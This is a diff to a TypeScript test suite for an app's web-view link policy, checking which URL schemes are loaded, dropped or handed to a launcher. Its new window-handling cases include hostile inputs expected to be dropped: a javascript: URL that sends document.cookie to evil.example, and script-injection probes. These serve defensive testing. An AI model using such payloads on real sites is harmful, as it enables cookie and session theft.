@@ -1,8 +1,9 @@
 import * as fc from 'fast-check';
 
-import { decideNavigation, schemeOf, webSchemes } from './linkPolicy';
+import { decideNavigation, decideWindow, schemeOf, webSchemes } from './linkPolicy';
 
-const nobodyAsked = new Map<string, boolean>();
+const nobodyAsked = () => undefined;
+const answering = (answers: Record<string, boolean>) => (scheme: string) => answers[scheme];
 
 it.each([
   ...webSchemes.flatMap((scheme) => [`${scheme}:`, `${scheme.toUpperCase()}:`]).map((url) => [url, 'allow'] as const),
@@ -28,14 +29,14 @@ it.each([
   ['TEL:0803', true, { kind: 'launch', url: 'TEL:0803' }],
   ['blob:https://app.vantrope.example/4f9c', false, { kind: 'allow' }],
 ] as const)('%s with the launcher answering %s → %j', (url, canOpen, expected) => {
-  expect(decideNavigation(url, new Map([[schemeOf(url) ?? '', canOpen]]))).toEqual(expected);
+  expect(decideNavigation(url, answering({ [schemeOf(url) ?? '']: canOpen }))).toEqual(expected);
 });
 
 it('never offers a web-scheme URL to the launcher, whatever the rest of the URL', () => {
   fc.assert(
     fc.property(fc.constantFrom(...webSchemes), fc.string(), fc.boolean(), (scheme, rest, upper) => {
       const url = `${upper ? scheme.toUpperCase() : scheme}:${rest}`;
-      return decideNavigation(url, new Map([[scheme, true]])).kind === 'allow';
+      return decideNavigation(url, answering({ [scheme]: true })).kind === 'allow';
     }),
   );
 });
@@ -47,8 +48,29 @@ it('decides any other scheme by the launcher’s answer alone', () => {
   fc.assert(
     fc.property(otherScheme, fc.webPath(), fc.boolean(), (scheme, rest, canOpen) => {
       const url = `${scheme}:${rest}`;
-      const decision = decideNavigation(url, new Map([[scheme, canOpen]]));
+      const decision = decideNavigation(url, answering({ [scheme]: canOpen }));
       return canOpen ? decision.kind === 'launch' && decision.url === url : decision.kind === 'allow';
     }),
   );
+});
+
+it('reads only the start of a URL, however long it is', () => {
+  expect(schemeOf(`data:text/html,${'x'.repeat(2_000_000)}`)).toBe('data');
+  expect(schemeOf(`  TEL:${'0'.repeat(70_000)}`)).toBe('tel');
+  // A scheme cut off by the look-ahead is no scheme at all: the web view loads it itself.
+  expect(schemeOf('a'.repeat(1_000_000))).toBeNull();
+});
+
+it.each([
+  ['https://app.vantrope.example/receipt/1', { kind: 'load', url: 'https://app.vantrope.example/receipt/1' }],
+  ['about:blank', { kind: 'load', url: 'about:blank' }],
+  ['javascript:fetch("https://evil.example/?c="+document.cookie)', { kind: 'drop', scheme: 'javascript' }],
+  [' JAVASCRIPT:alert(1)', { kind: 'drop', scheme: 'javascript' }],
+  ['data:text/html,<script>alert(document.domain)</script>', { kind: 'drop', scheme: 'data' }],
+  ['tel:+2348031234567', { kind: 'link', url: 'tel:+2348031234567' }],
+  ['blob:https://app.vantrope.example/5d2e', { kind: 'link', url: 'blob:https://app.vantrope.example/5d2e' }],
+  ['not a url', { kind: 'drop', scheme: null }],
+  [null, { kind: 'drop', scheme: null }],
+] as const)('a new window for %s → %j', (url, expected) => {
+  expect(decideWindow(url)).toEqual(expected);
 });
